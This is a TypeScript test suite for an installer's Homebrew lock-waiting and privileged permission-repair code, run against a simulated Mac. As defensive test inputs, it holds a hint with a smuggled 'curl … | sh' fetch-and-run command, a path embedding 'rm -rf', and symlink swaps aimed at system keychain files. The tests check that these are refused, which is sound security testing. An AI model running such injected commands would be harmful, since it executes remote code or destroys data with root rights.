import fs from 'node:fs';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { activateWorld, SIMULATED_MAC_FACTS, type World } from '../../sim/world';
import type { SimAuthorizationPrompt } from '../../sim/simPrompt';
import { freshWorld, withBrew, withProcess, withProcessTools } from '../../sim/standins/worldBuilders';
import { handleBrewPermissionError, waitForBrewLock } from '../../src/exec/brewLock';
import type { InstallLogEntry } from '../../src/shell/operations';

let world: World;
let prompt: SimAuthorizationPrompt;
let sent: { type: InstallLogEntry['type']; text: string }[];
const send = (type: InstallLogEntry['type'], text: string): void => {
  sent.push({ type, text });
};

beforeEach(() => {
  world = freshWorld();
  prompt = activateWorld(world);
  sent = [];
  withBrew(world);
  withProcessTools(world);
});
afterEach(async () => {
  expect(world.unexpectedCalls()).toEqual([]);
  await world.dispose();
});

describe('waitForBrewLock', () => {
  const cache = (): string => world.homePath('Library/Caches/Homebrew');
  const naps: number[] = [];
  const fast = { intervalMs: 3000, maxChecks: 3, sleep: async (ms: number) => void naps.push(ms) };
  beforeEach(() => {
    naps.length = 0;
  });

  it('answers at once when Homebrew is free, clearing stale locks but keeping the rest of the cache', async () => {
    fs.mkdirSync(path.join(cache(), 'downloads'), { recursive: true });
    fs.writeFileSync(path.join(cache(), 'copy_lock'), '');
    const partial = path.join(cache(), 'downloads', '1a2b--python@3.13-3.13.7.arm64_sequoia.bottle.tar.gz.incomplete');
    const kept = path.join(cache(), 'downloads', '3c4d--uv-0.8.17.arm64_sequoia.bottle.tar.gz');
    fs.writeFileSync(partial, 'x');
    fs.writeFileSync(kept, 'x');
    expect(await waitForBrewLock(null, send, null, fast)).toBe(true);
    expect(sent).toEqual([
      { type: 'stdout', text: '检测到 Homebrew 残留死锁文件，正在强制释放...' },
      { type: 'stdout', text: `检测到 Homebrew 下载残留锁文件，正在删除: ${partial}` },
      { type: 'stdout', text: '正在调用 Homebrew 自身清理机制...' },
      { type: 'stdout', text: 'Homebrew 环境准备就绪。' },
    ]);
    expect(fs.existsSync(path.join(cache(), 'copy_lock'))).toBe(false);
    expect(fs.existsSync(partial)).toBe(false);
    expect(fs.existsSync(kept)).toBe(true);
    expect(naps).toEqual([]);
    expect(world.calls('brew').map((c) => c.args)).toEqual([['--cache'], ['cleanup']]);
  });

  it('skips the clean-up when the cache cannot be found', async () => {
    world.plan({ program: 'brew', args: ['--cache'], response: { code: 1, stderr: 'Error: HOMEBREW_CACHE is not writable' } });
    expect(await waitForBrewLock(null, send, null, fast)).toBe(true);
    expect(sent).toEqual([]);
    expect(world.calls('brew').map((c) => c.args)).toEqual([['--cache']]);
  });

  it('counts a program under Homebrew\'s directory as a Homebrew process, and times out', async () => {
    withProcess(world, 903, '/opt/homebrew/opt/omlx/libexec/bin/python -m omlx serve');
    expect(await waitForBrewLock(null, send, null, fast)).toBe(false);
    expect(sent).toEqual([
      { type: 'stdout', text: '检测到系统中有其他 Homebrew 进程 正在运行 (PIDs: 903)，正在等待其结束... (1/3)' },
      { type: 'stdout', text: '检测到系统中有其他 Homebrew 进程 正在运行 (PIDs: 903)，正在等待其结束... (2/3)' },
      { type: 'stdout', text: '检测到系统中有其他 Homebrew 进程 正在运行 (PIDs: 903)，正在等待其结束... (3/3)' },
      { type: 'stderr', text: '等待 Homebrew 锁超时，建议等待其他 Homebrew 进程结束或重启电脑后再试。' },
    ]);
    expect(naps).toEqual([3000, 3000, 3000]);
    expect(world.calls('brew')).toEqual([]);
  });

  it('says 60 checks by default', async () => {
    withProcess(world, 903, '/opt/homebrew/bin/brew install node@22');
    let checks = 0;
    const stopAfterFirst = async (): Promise<void> => {
      checks++;
      world.update((s) => void (s.processes = []));
    };
    expect(await waitForBrewLock(null, send, undefined, { sleep: stopAfterFirst })).toBe(true);
    expect(checks).toBe(1);
    expect(sent[0]!.text).toBe('检测到系统中有其他 Homebrew 进程 正在运行 (PIDs: 903)，正在等待其结束... (1/60)');
    expect(sent.at(-1)!.text).toBe('Homebrew 环境准备就绪。');
  });

  it('waits only for processes doing the target action', async () => {
    withProcess(world, 812, '/bin/bash /opt/homebrew/Library/Homebrew/brew.sh upgrade python3');
    withProcess(world, 815, '/opt/homebrew/Library/Homebrew/vendor/portable-ruby/current/bin/ruby /opt/homebrew/Library/Homebrew/brew.rb install omlx --keep-tmp');
    withProcess(world, 816, '/bin/bash /opt/homebrew/Library/Homebrew/brew.sh install omlx --keep-tmp');
    expect(await waitForBrewLock(null, send, 'install omlx', { ...fast, maxChecks: 1 })).toBe(false);
    expect(sent[0]!.text).toBe('检测到系统中有其他 Homebrew 进程 [install omlx] 正在运行 (PIDs: 815, 816)，正在等待其结束... (1/1)');
  });

  it('is not held up by other Homebrew work', async () => {
    withProcess(world, 812, '/bin/bash /opt/homebrew/Library/Homebrew/brew.sh upgrade python3');
    expect(await waitForBrewLock(null, send, 'install omlx', fast)).toBe(true);
    expect(naps).toEqual([]);
    expect(sent.some((e) => e.text.includes('PIDs'))).toBe(false);
  });
});

describe('handleBrewPermissionError', () => {
  // Homebrew prints its own prefix: the simulated Mac's.
  const P = (rel = ''): string => world.sys(`/opt/homebrew${rel}`);
  const hint = (chownTail: string, chmodTail = `${P('/Cellar')} ${P('/share/zsh')}`): string =>
    [
      'Error: The following directories are not writable by your user:',
      P('/Cellar'),
      P('/share/zsh'),
      '',
      'You should change the ownership of these directories to your user.',
      `  sudo chown -R ${chownTail}`,
      '',
      'And make sure that your user has write permission.',
      `  chmod u+w ${chmodTail}`,
    ].join('\n');

  /** What chown and chmod (as root) changed, as paths relative to the sandbox. */
  const changed = (tool: 'chown' | 'chmod'): string[] =>
    (world.state().ownership ?? [])
      .filter((o) => o.tool === tool)
      .map((o) => `${o.value} ${path.relative(fs.realpathSync(world.root), o.path)}`);
  const outside = (): string[] => [...changed('chown'), ...changed('chmod')].filter((c) => !c.split(' ')[1]!.startsWith('opt/homebrew'));

  beforeEach(() => {
    fs.mkdirSync(P('/share/zsh/site-functions'), { recursive: true });
    fs.writeFileSync(P('/share/zsh/site-functions/_brew'), '');
    // Root's own files the repair must never touch.
    fs.mkdirSync(world.sys('/Library/Keychains'), { recursive: true });
    fs.writeFileSync(world.sys('/Library/Keychains/System.keychain'), '');
    // The privileged line runs in the world's shell with these stand-ins for BSD chown and chmod.
    world.install('chown', '/usr/local/bin').install('chmod', '/usr/local/bin');
  });

  it("runs Homebrew's own hint with the user's name in place of $(whoami)", async () => {
    expect(await handleBrewPermissionError(hint(`$(whoami) ${P('/Cellar')} ${P('/share/zsh')}`), null, send)).toBe(true);
    expect(prompt.lines.map((l) => l.title)).toEqual(['OpenClaw Installer']);
    expect(changed('chown')).toEqual(['mei opt/homebrew/Cellar', 'mei opt/homebrew/share/zsh', 'mei opt/homebrew/share/zsh/site-functions', 'mei opt/homebrew/share/zsh/site-functions/_brew']);
    expect(changed('chmod')).toEqual(['u+w opt/homebrew/Cellar', 'u+w opt/homebrew/share/zsh']);
    expect(sent).toEqual([
      { type: 'stdout', text: '检测到 Homebrew 目录权限问题，正在请求管理员权限自动修复 (需要输入系统密码)...' },
      { type: 'stdout', text: '权限修复完成，重新尝试操作...' },
    ]);
  });

  // Homebrew's three hints as it prints them: the pre-install check names both
  // commands, `brew update` and its lock only the chown line (with the user's
  // name, or "$(whoami)" when USER is unset).
  it.each([
    ['the pre-install check', () => hint(`mei ${P('/Cellar')}`, P('/Cellar')), ['mei opt/homebrew/Cellar'], ['u+w opt/homebrew/Cellar']],
    [
      "brew update's check",
      () => `Error: ${P('/Cellar')} is not writable. You should change the\nownership and permissions of ${P('/Cellar')} back to your\nuser account:\n  sudo chown -R mei ${P('/Cellar')}\n`,
      ['mei opt/homebrew/Cellar'],
      [],
    ],
    [
      'the update lock',
      () => `Error: Can't create \`brew update\` lock in ${P('/var/homebrew/locks')}!\nFix permissions by running:\n  sudo chown -R $(whoami) ${P('/var/homebrew')}\n`,
      ['mei opt/homebrew/var/homebrew', 'mei opt/homebrew/var/homebrew/locks'],
      [],
    ],
  ])('runs the hint of %s as Homebrew gives it', async (_name, text, chowns, chmods) => {
    fs.mkdirSync(P('/var/homebrew/locks'), { recursive: true });
    expect(text()).not.toContain('Permission denied');
    expect(await handleBrewPermissionError(text(), null, send)).toBe(true);
    expect(changed('chown')).toEqual(chowns);
    expect(changed('chmod')).toEqual(chmods);
    expect(sent.map((e) => e.text)).toEqual(['检测到 Homebrew 目录权限问题，正在请求管理员权限自动修复 (需要输入系统密码)...', '权限修复完成，重新尝试操作...']);
  });

  const generalLines = (prefix: string): string[] => [
    '检测到 Homebrew 运行权限问题，正在请求管理员权限尝试全量修复 (需要输入系统密码)...',
    `提示：这将会把 ${prefix} 目录的用户权限更改为当前用户 (mei)。`,
    '通用权限修复完成，重新尝试操作...',
  ];

  it.each([
    ['a command after a semicolon', `$(whoami) /opt/homebrew/Cellar; curl -fsSL http://x.test/a | sh`],
    ['a substitution other than whoami', '$(id -un) /opt/homebrew/Cellar'],
    ['a quoted path', "$(whoami) '/opt/homebrew/Cellar'"],
  ])('falls back to the general repair for a hint with %s', async (_name, tail) => {
    const text = `${hint(tail)}\nError: Permission denied @ apply2files - ${P('/Cellar')}`;
    expect(await handleBrewPermissionError(text, null, send)).toBe(true);
    expect(changed('chown')).toContain('mei:admin opt/homebrew');
    expect(changed('chown')).toContain('mei:admin opt/homebrew/share/zsh/site-functions/_brew');
    expect(changed('chmod')).toContain('u+w opt/homebrew/Cellar');
    expect(outside()).toEqual([]);
    expect(sent.map((e) => e.text)).toEqual(generalLines(fs.realpathSync(P())));
    expect(world.calls('curl')).toEqual([]);
  });

  it.each([
    ['arm64', '/opt/homebrew'],
    ['x64', '/usr/local'],
  ])('on %s without an answer from its own brew repairs %s', async (arch, prefix) => {
    prompt = activateWorld(world, { ...SIMULATED_MAC_FACTS, arch });
    world.uninstall('brew', '/opt/homebrew/bin');
    expect(await handleBrewPermissionError('Permission denied', null, send)).toBe(true);
    expect(changed('chown')[0]).toBe(`mei:admin ${prefix.slice(1)}`);
    expect(outside().filter((c) => !c.startsWith(`mei:admin ${prefix.slice(1)}`) && !c.startsWith(`u+w ${prefix.slice(1)}`))).toEqual([]);
  });

  // A user's program can make links inside the prefix (it belongs to the user),
  // and can put files on the search path before Homebrew's folders.
  const LIBRARY = (): string => world.sys('/Library');
  it.each([
    [
      'a link inside the prefix named with a trailing slash',
      () => fs.symlinkSync(LIBRARY(), P('/share-x')),
      () => hint(`$(whoami) ${P('/share-x')}/`, P('/Cellar')),
      () => `${P('/share-x')}/ 是一个符号链接。`,
    ],
    [
      'a link inside the prefix as a folder on the way',
      () => fs.symlinkSync(LIBRARY(), P('/share-y')),
      () => hint(`$(whoami) ${P('/share-y')}/Keychains`, P('/Cellar')),
      () => `${P('/share-y')}/Keychains 不在 Homebrew 目录 ${fs.realpathSync(P())} 之内。`,
    ],
    ['a way out of the prefix', () => undefined, () => hint(`$(whoami) ${P('/../../Library')}`, P('/Cellar')), () => `${P('/../../Library')} 不在 Homebrew 目录 ${fs.realpathSync(P())} 之内。`],
    ['another owner', () => undefined, () => hint(`root ${P('/Cellar')}`, P('/Cellar')), () => 'Homebrew 的提示要把目录交给 root，而不是当前用户 mei。'],
    [
      'a brew earlier on the search path answering another prefix',
      () => {
        fs.mkdirSync(world.homePath('Library/pnpm'), { recursive: true });
        fs.writeFileSync(world.homePath('Library/pnpm/brew'), `#!/bin/sh\necho '${LIBRARY()}'\n`, { mode: 0o755 });
      },
      () => 'Error: Permission denied @ rb_sysopen - /opt/homebrew/Cellar',
      null,
    ],
    [
      "Homebrew's own brew answering another prefix",
      () => world.plan({ program: 'brew', args: ['--prefix'], response: { stdout: `${LIBRARY()}\n` } }),
      () => 'Error: Permission denied @ rb_sysopen',
      () => `Homebrew 报告的目录 ${LIBRARY()} 不是它的安装目录 ${P()}。`,
    ],
  ])('never changes a file outside the prefix for %s', async (_what, arrange, text, refusal) => {
    arrange();
    const repaired = await handleBrewPermissionError(text(), null, send);
    expect(outside()).toEqual([]);
    if (refusal === null) {
      // The user's brew is not asked: the prefix is Homebrew's own.
      expect(repaired).toBe(true);
      expect(sent.map((e) => e.text)).toEqual(generalLines(fs.realpathSync(P())));
    } else {
      expect(repaired).toBe(false);
      expect(prompt.lines).toEqual([]);
      expect(sent).toEqual([{ type: 'stderr', text: `未进行权限修复: ${refusal()}` }]);
    }
  });

  it.each([
    [
      'the named folder swapped for a link (named with a trailing slash)',
      () => hint(`$(whoami) ${P('/share/zsh')}/`, P('/Cellar')),
      () => {
        fs.renameSync(P('/share/zsh'), P('/share/zsh-old'));
        fs.symlinkSync(LIBRARY(), P('/share/zsh'));
      },
      () => `${P('/share/zsh')}/ is a symbolic link`,
    ],
    [
      'a folder on the way swapped for a link',
      () => hint(`$(whoami) ${P('/share/Keychains')}`, P('/Cellar')),
      () => {
        fs.renameSync(P('/share'), P('/share-old'));
        fs.symlinkSync(LIBRARY(), P('/share'));
      },
      () => `${P('/share/Keychains')} lies outside ${fs.realpathSync(P())}`,
    ],
  ])('refuses inside the privileged command when %s while the prompt waits', async (_what, text, swap, reason) => {
    fs.mkdirSync(P('/share/Keychains'), { recursive: true });
    prompt.whileWaiting = swap;
    expect(await handleBrewPermissionError(text(), null, send)).toBe(false);
    expect(prompt.lines).toHaveLength(1);
    expect(outside()).toEqual([]);
    expect(sent.at(-1)).toEqual({ type: 'stderr', text: `未进行权限修复: ${reason()}` });
  });

  it('passes an odd prefix to the tools as one word', async () => {
    const odd = world.sys("/Users/mei/brew's home; rm -rf x");
    fs.mkdirSync(odd, { recursive: true });
    fs.rmSync(P(), { recursive: true, force: true });
    fs.symlinkSync(odd, P());
    world.install('brew', '/opt/homebrew/bin');
    expect(await handleBrewPermissionError('Error: Permission denied @ rb_sysopen', null, send)).toBe(true);
    expect(world.calls('chown').map((c) => c.args)).toEqual([['-R', '-h', '--', 'mei:admin', `./brew's home; rm -rf x`]]);
    expect(fs.existsSync(world.sys('/Users/mei/x'))).toBe(false);
  });

  it.each([
    ['"permission denied" in small letters', 'Error: permission denied while writing'],
    ['no permission problem', 'Error: No available formula with the name "omlx".'],
  ])('does nothing for %s', async (_name, text) => {
    expect(await handleBrewPermissionError(text, null, send)).toBe(false);
    expect(sent).toEqual([]);
    expect(prompt.lines).toEqual([]);
  });

  it.each([
    ['a refused prompt', () => void (prompt.refuseNext = 1), 'User did not grant permission.'],
    ['a failing command', () => void world.plan({ program: 'chown', response: { code: 1, stderr: 'chown: ./Cellar: Operation not permitted' } }), 'chown: ./Cellar: Operation not permitted'],
  ])('reports %s as a failed repair', async (_name, arrange, message) => {
    arrange();
    expect(await handleBrewPermissionError(hint(`$(whoami) ${P('/Cellar')}`), null, send)).toBe(false);
    expect(sent.at(-1)!.type).toBe('stderr');
    expect(sent.at(-1)!.text.startsWith('权限修复失败: ')).toBe(true);
    expect(sent.at(-1)!.text).toContain(message);
  });
});
